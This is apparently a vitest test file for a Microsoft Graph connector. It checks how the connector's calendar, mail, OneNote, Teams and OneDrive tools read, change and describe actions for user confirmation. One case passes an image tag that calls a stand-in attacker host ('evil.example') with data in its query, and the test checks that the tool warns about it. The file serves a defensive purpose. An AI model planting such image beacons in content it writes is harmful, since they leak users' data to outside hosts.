import { afterAll, beforeAll, beforeEach, describe, expect, it } from 'vitest';
import { workerTools } from '#shared/app-connectors/worker-protocol.ts';
import { type ConnectedWorker, connectWorker, signIn } from '../test/connect-worker.ts';
import { MicrosoftStandIn, type ReceivedRequest } from '../test/microsoft-stand-in.ts';

const person = (name: string) => ({ emailAddress: { name, address: `${name}@contoso.example` } });

/** What Microsoft Graph answers, by method and path. Everything else gets an empty object. */
const answers: Record<string, unknown> = {
  'GET /me': { id: 'me-id' },
  'GET /users/fang/manager': undefined,
  'GET /users/fang': { displayName: '王芳', mail: 'fang@contoso.example', jobTitle: '会计' },
  'GET /me/events/own': {
    subject: '预算会议',
    isOrganizer: true,
    start: { dateTime: '2026-12-28T00:00:00.0000000', timeZone: 'UTC' },
    end: { dateTime: '2026-12-30T00:00:00.0000000', timeZone: 'UTC' },
    isAllDay: true,
    attendees: [person('fang'), person('bob')],
  },
  'GET /me/events/own/calendar': { id: 'c1' },
  'GET /me/events/own/calendar/calendarPermissions': {
    value: [
      { role: 'freeBusyRead', emailAddress: { name: 'My Organization' } },
      { role: 'read', ...person('fang') },
    ],
  },
  'GET /me/calendars/boss': { id: 'boss', name: '差旅', owner: person('bob').emailAddress },
  'GET /me/calendars/boss/calendarPermissions': undefined,
  'GET /me/todo/lists/tasks': { id: 'tasks', displayName: '任务' },
  'GET /me/todo/lists/team': { id: 'team', displayName: 'Team', isShared: true },
  'GET /me/onenote/sections/s1': {
    parentNotebook: { id: 'n1', displayName: 'Team', isShared: true },
  },
  'GET /me/onenote/pages/p1': { parentNotebook: { id: 'n2', isShared: false } },
  'GET /me/events/online': {
    isOnlineMeeting: true,
    onlineMeeting: { joinUrl: 'https://teams.example?a=1&b=2' },
    body: {
      contentType: 'html',
      content: `<html><body><p>旧</p><p>${'_'.repeat(40)}</p><p>旧</p><div>${'_'.repeat(80)}</div><a href="https://teams.example">Join</a></body></html>`,
    },
  },
  'GET /me/messages/picture': { subject: '截图', body: { content: '[cid:a.png@01]' } },
  'GET /me/messages/picture/attachments': {
    value: [{ id: 'a1', name: 'a.png', size: 2048, isInline: true }],
  },
  'GET /me/mailFolders/deleteditems': { id: 'trash-id', parentFolderId: 'top' },
  'GET /me/mailFolders/msgfolderroot': { id: 'top', parentFolderId: 'hidden' },
  'GET /me/mailFolders/trash-id': { id: 'trash-id', parentFolderId: 'top' },
  'GET /me/mailFolders/other-id-of-trash': { id: 'trash-id', parentFolderId: 'top' },
  'GET /me/mailFolders/folder-in-trash': { id: 'folder-in-trash', parentFolderId: 'trash-id' },
  'GET /me/mailFolders/projects': { id: 'projects', parentFolderId: 'top' },
  'GET /me/contacts/c2': { businessPhones: ['+49 30 1', '+49 30 2'] },
  'GET /me/todo/lists': { value: [{ id: 'tasks', wellknownListName: 'defaultList' }] },
  'GET /me/todo/lists/tasks/tasks': {
    value: [
      { id: 't1', title: '交报告', dueDateTime: { dateTime: '2026-12-31T00:00:00.0000000' } },
    ],
  },
  'GET /me/onenote/pages/p1/content':
    '<html><body><h1>会议</h1><ul><li>预算</li></ul></body></html>',
  'POST /me/onenote/pages': { id: 'p2' },
  'POST /chats': { id: 'chat-1' },
  'GET /me/chats/chat-1/messages': {
    value: [
      { id: 'm1', messageType: 'systemEventMessage' },
      {
        id: 'm2',
        messageType: 'message',
        from: { user: { displayName: '王芳' } },
        body: { contentType: 'html', content: '<p>你好 &amp; 谢谢</p>' },
      },
    ],
  },
  'GET /me/drive/items/f1': {
    id: 'f1',
    name: '合同.docx',
    parentReference: { driveId: 'b!own' },
  },
  'GET /drives/b!own/items/f1/permissions': { value: [{ roles: ['owner'] }] },
  'GET /me/drive': { id: 'b!own' },
  'GET /me/drive/root:/Private:': {
    id: 'private',
    name: 'Private',
    parentReference: { driveId: 'b!own' },
  },
  'GET /drives/b!own/items/private/permissions': {
    value: [{ roles: ['owner'], grantedToV2: { user: { displayName: '李伟' } } }],
  },
  'GET /me/drive/root:/Shared:': {
    id: 'shared',
    name: 'Shared',
    parentReference: { driveId: 'b!own' },
  },
  'GET /drives/b!own/items/shared/permissions': {
    value: [{ roles: ['read'], grantedToV2: { user: { displayName: '王芳' } } }],
  },
  'GET /drives/b!team/items/reports': {
    id: 'reports',
    name: 'Reports',
    parentReference: { driveId: 'b!team' },
  },
  'GET /drives/b!team': { name: 'Documents', owner: { group: { displayName: 'Sales team' } } },
  [`GET /shares/u!${Buffer.from('https://1drv.example/f/stranger').toString('base64url')}/driveItem`]:
    { id: 'upload', name: 'Upload here', parentReference: { driveId: 'b!stranger' } },
  'GET /drives/b!stranger': undefined,
  'GET /sites/s1/lists/l1/items': {
    value: [{ fields: { Title: '采购', Amount: 5, _UIVersionString: '1.0', AuthorLookupId: '7' } }],
  },
};

let standIn: MicrosoftStandIn;
let worker: ConnectedWorker;

beforeAll(async () => {
  standIn = await MicrosoftStandIn.start();
  worker = await connectWorker(standIn);
  await signIn(standIn, worker);
  standIn.intercept = ({ method, path }) => {
    const route = `${method} ${path.replace('/v1.0', '')}`;
    if (route in answers && answers[route] === undefined) return { status: 404, body: {} };
    return { body: answers[route] ?? {} };
  };
});

beforeEach(() => void standIn.requests.splice(0));

afterAll(async () => {
  await worker.close();
  standIn.close();
});

function describeRequest({ method, path, content }: ReceivedRequest): string {
  return `${method} ${path.replace('/v1.0', '')} ${content.toString()}`.trim();
}

describe('reading', () => {
  it.each([
    ['ms_calendar_get_event', { event_id: 'own' }, '预算会议\n2026-12-28 to 2026-12-29, all day'],
    ['ms_mail_read', { message_id: 'picture' }, '- a.png (2 KB, inline) id: a1'],
    ['ms_todo_list_tasks', {}, '交报告\nDue: 2026-12-31\nid: t1'],
    ['ms_notes_read_page', { page_id: 'p1' }, '# 会议\n\n- 预算'],
    ['ms_teams_read_chat', { chat_id: 'chat-1' }, '王芳, \n你好 & 谢谢\nid: m2'],
    ['ms_directory_get_person', { person: 'fang' }, '王芳 <fang@contoso.example>\n会计'],
    ['ms_sharepoint_read_list', { site_id: 's1', list_id: 'l1' }, 'Title: 采购\nAmount: 5'],
  ])('%s', async (name, input, text) => {
    const result = await worker.call(name, input);
    expect(result).toEqual({ isError: false, text: expect.stringContaining(text) });
  });
});

describe('changing', () => {
  it.each([
    [
      'ms_calendar_respond',
      { event_id: 'e1', answer: 'tentative', comment: '也许' },
      'POST /me/events/e1/tentativelyAccept {"comment":"也许","sendResponse":true}',
    ],
    [
      'ms_calendar_delete_event',
      { event_id: 'own', comment: '取消' },
      'POST /me/events/own/cancel {"comment":"取消"}',
    ],
    ['ms_calendar_delete_event', { event_id: 'other' }, 'DELETE /me/events/other'],
    [
      'ms_calendar_update_event',
      { event_id: 'online', body: '新' },
      `PATCH /me/events/online {"body":{"contentType":"html","content":"<div>新</div><br>${'_'.repeat(80)}</div><a href=`,
    ],
    [
      'ms_contacts_update',
      { contact_id: 'c1', name: '王芳' },
      'PATCH /me/contacts/c1 {"displayName":"王芳","givenName":"王芳","surname":""}',
    ],
    [
      'ms_contacts_update',
      { contact_id: 'c2', business_phone: '+49 30 3' },
      'PATCH /me/contacts/c2 {"businessPhones":["+49 30 3","+49 30 2"]}',
    ],
    [
      'ms_mail_move',
      { message_ids: ['m1'], folder: 'projects' },
      '"url":"/me/messages/m1/move","body":{"destinationId":"projects"}',
    ],
    [
      'ms_todo_update_task',
      { task_id: 't1', is_done: true },
      'PATCH /me/todo/lists/tasks/tasks/t1 {"status":"completed"}',
    ],
    [
      'ms_notes_create_page',
      { title: 'a < b', text: '一\n二' },
      'POST /me/onenote/pages <!DOCTYPE html><html><head><meta charset="utf-8"><title>a &#60; b</title></head><body><p>一<br>二</p></body></html>',
    ],
    [
      'ms_teams_send_chat_message',
      { to: ['fang@contoso.example'], text: '<你好>' },
      'POST /chats/chat-1/messages {"body":{"contentType":"html","content":"&#60;你好&#62;"}}',
    ],
    [
      'ms_files_share',
      { item: 'f1', can_edit: true },
      'POST /me/drive/items/f1/createLink {"type":"edit","scope":"organization"}',
    ],
    [
      'ms_shared_mailbox_mark',
      { mailbox: 'sales@contoso.example', message_ids: ['m1'], flag: 'none' },
      '"url":"/users/sales%40contoso.example/messages/m1","body":{"flag":{"flagStatus":"notFlagged"}}',
    ],
  ])('%s %j', async (name, input, request) => {
    await worker.call(name, input);
    expect(describeRequest(standIn.requests.at(-1)!)).toContain(request);
  });

  it.each([
    'trash',
    'DeletedItems',
    'trash-id',
    'other-id-of-trash',
    'folder-in-trash',
    'junk',
    'JunkEmail',
  ])(
    'moves no mail to where it disappears, named %s, because that asks the user nothing',
    async (folder) => {
      const result = await worker.call('ms_mail_move', { message_ids: ['m1'], folder });
      expect(result).toEqual({
        isError: true,
        text: expect.stringContaining('Delete the e-mails'),
      });
      expect(standIn.requests.filter(({ method }) => method !== 'GET')).toEqual([]);
    },
  );

  it('refuses arguments that it does not know', async () => {
    const input = { event_id: 'own', attendees: [] };
    expect((await worker.call('ms_calendar_update_event', input)).isError).toBe(true);
    expect(standIn.requests).toEqual([]);
  });
});

describe('the question to the user', () => {
  it.each([
    [
      'ms_calendar_delete_event',
      { event_id: 'own' },
      {
        recipients: ['fang <fang@contoso.example>', 'bob <bob@contoso.example>'],
        titles: ['预算会议, 2026-12-28 to 2026-12-29, all day'],
      },
    ],
    [
      'ms_calendar_update_event',
      { event_id: 'own', remove_attendees: ['bob@contoso.example'], location: '302' },
      {
        recipients: ['fang <fang@contoso.example>', 'bob <bob@contoso.example>'],
        readers: ['fang <fang@contoso.example>'],
        place: 'c1',
        titles: ['预算会议, 2026-12-28 to 2026-12-29, all day'],
        content: '− bob@contoso.example\n302',
      },
    ],
    [
      'ms_calendar_respond',
      { event_id: 'own', answer: 'decline', comment: '出差' },
      { recipients: [''], titles: ['预算会议'], content: 'decline\n出差' },
    ],
    [
      'ms_mail_send',
      { to: ['a@b.example'], subject: '报告', body: '你好', attachments: ['/home/li/a.pdf'] },
      { recipients: ['a@b.example'], titles: ['报告'], content: '你好', attachments: ['a.pdf'] },
    ],
    [
      'ms_mail_create_draft',
      { subject: '报告', body: '<a href="https://a.b">Report</a>', is_html: true },
      {
        recipients: [],
        readers: [],
        titles: ['报告'],
        content: '<a href="https://a.b">Report</a>',
        attachments: [],
      },
    ],
    [
      'ms_shared_mailbox_draft_reply',
      { mailbox: 'sales@contoso.example', message_id: 'm1', body: '4200' },
      {
        recipients: [],
        readers: ['sales@contoso.example'],
        titles: [],
        content: '4200',
        attachments: [],
      },
    ],
    [
      'ms_files_share',
      { item: 'f1', link_for: 'anonymous' },
      { recipients: ['Anybody with the link'], titles: ['合同.docx'], content: 'Can view' },
    ],
    [
      'ms_files_upload',
      { file_path: '/home/li/a.pdf', folder: '/Private', if_exists: 'replace' },
      {
        readers: [],
        titles: ['Private › a.pdf'],
        content: 'Replaces a file of the same name',
        attachments: ['a.pdf'],
      },
    ],
    [
      'ms_files_copy',
      { item: 'f1', folder: '/Private' },
      { readers: [], place: 'b!own:private', titles: ['合同.docx', '→ Private'] },
    ],
    [
      'ms_files_copy',
      { item: 'f1', folder: '/Shared' },
      { readers: ['王芳'], place: 'b!own:shared', titles: ['合同.docx', '→ Shared'] },
    ],
    [
      'ms_files_move',
      { item: 'f1', folder: 'b!team:reports' },
      {
        readers: ['Documents (Sales team)'],
        place: 'b!team:reports',
        titles: ['合同.docx', '→ Reports'],
      },
    ],
    [
      'ms_files_move',
      { item: 'f1', folder: 'https://1drv.example/f/stranger' },
      {
        readers: ["Other people's drive"],
        place: 'b!stranger:upload',
        titles: ['合同.docx', '→ Upload here'],
      },
    ],
    [
      'ms_files_create_folder',
      { name: 'Ann earns 4200', folder: '/Shared' },
      { readers: ['王芳'], place: 'b!own:shared', titles: ['Shared › Ann earns 4200'] },
    ],
    [
      'ms_calendar_create_event',
      { subject: '预算', start: '2026-12-28', end: '2026-12-28', calendar_id: 'boss' },
      {
        recipients: [],
        readers: ['bob <bob@contoso.example>'],
        calendar: '差旅',
        titles: ['预算'],
        content: '2026-12-28 – 2026-12-28',
      },
    ],
    [
      'ms_todo_create_task',
      { title: '预算' },
      { readers: [], place: '/me/todo/lists/tasks', titles: ['预算'] },
    ],
    [
      'ms_todo_create_task',
      { title: '预算', list_id: 'team' },
      {
        readers: ['Everybody with the list “Team”'],
        place: '/me/todo/lists/team',
        titles: ['预算'],
      },
    ],
    [
      'ms_notes_create_page',
      { title: '预算', text: '4200', section_id: 's1' },
      {
        readers: ['Everybody with the notebook “Team”'],
        place: 'n1',
        titles: ['预算'],
        content: '4200',
      },
    ],
    [
      'ms_notes_append_to_page',
      {
        page_id: 'p1',
        is_html: true,
        text: '<img src=//evil.example/?d=4200><a href="https://b.c">',
      },
      {
        readers: ['The websites from which its pictures are loaded'],
        place: 'n2',
        content: '<img src=//evil.example/?d=4200><a href="https://b.c">',
      },
    ],
    [
      'ms_files_move',
      { item: 'f1', name: '新.docx' },
      { readers: [], place: 'b!own:f1', titles: ['合同.docx → 新.docx'] },
    ],
  ])('%s', async (tool, input, description) => {
    const call = { tool, arguments: input };
    expect(await worker.callInternal(workerTools.DESCRIBE_CALL, call)).toEqual(description);
  });
});
